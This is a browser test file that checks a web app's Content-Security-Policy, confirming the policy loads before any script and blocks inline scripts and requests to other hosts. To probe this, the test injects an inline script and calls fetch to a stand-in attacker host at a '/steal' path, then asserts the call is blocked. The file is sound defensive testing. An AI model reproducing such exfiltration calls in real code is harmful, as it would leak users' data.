import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import { openApp } from './harness';
import type { AppSession } from './harness';

const AGREED = `localStorage.setItem('prefs:is_agree', JSON.stringify({ kind: 'text', value: '1' }));`;

let s: AppSession;
beforeAll(async () => {
  s = await openApp({ initScript: AGREED });
  await s.page.locator('.van-tabbar').waitFor();
});
afterAll(() => s.close());

describe('the content policy of the built page', () => {
  it('comes with the page, before any script', async () => {
    const first = await s.page.evaluate(() => document.head.firstElementChild?.outerHTML ?? '');
    expect(first).toMatch(
      /^<meta http-equiv="Content-Security-Policy" content="default-src 'self'; script-src 'self';/,
    );
    expect(first).toContain("object-src 'none'; base-uri 'none'; form-action 'none'");
  });

  it('runs no inline script and connects to no other host, while the app talks to fake-api', async () => {
    const outcome = await s.page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
      const script = document.createElement('script');
      script.textContent = 'window.__inline = 1';
      document.body.append(script);
      const fetched = await fetch('https://evil.example/steal').then(
        () => 'sent',
        () => 'blocked',
      );
      await new Promise((done) => setTimeout(done, 100));
      return { ran: '__inline' in window, fetched, violations };
    });
    expect(outcome).toEqual({
      ran: false,
      fetched: 'blocked',
      violations: expect.arrayContaining(['script-src-elem', 'connect-src']),
    });
    await expect.poll(() => s.api.requests.some((r) => r.path === '/user/base/sysConfig')).toBe(true);
    expect(s.errors.filter((e) => !/evil\.example|__inline|inline script/.test(e))).toEqual([]);
  });
});
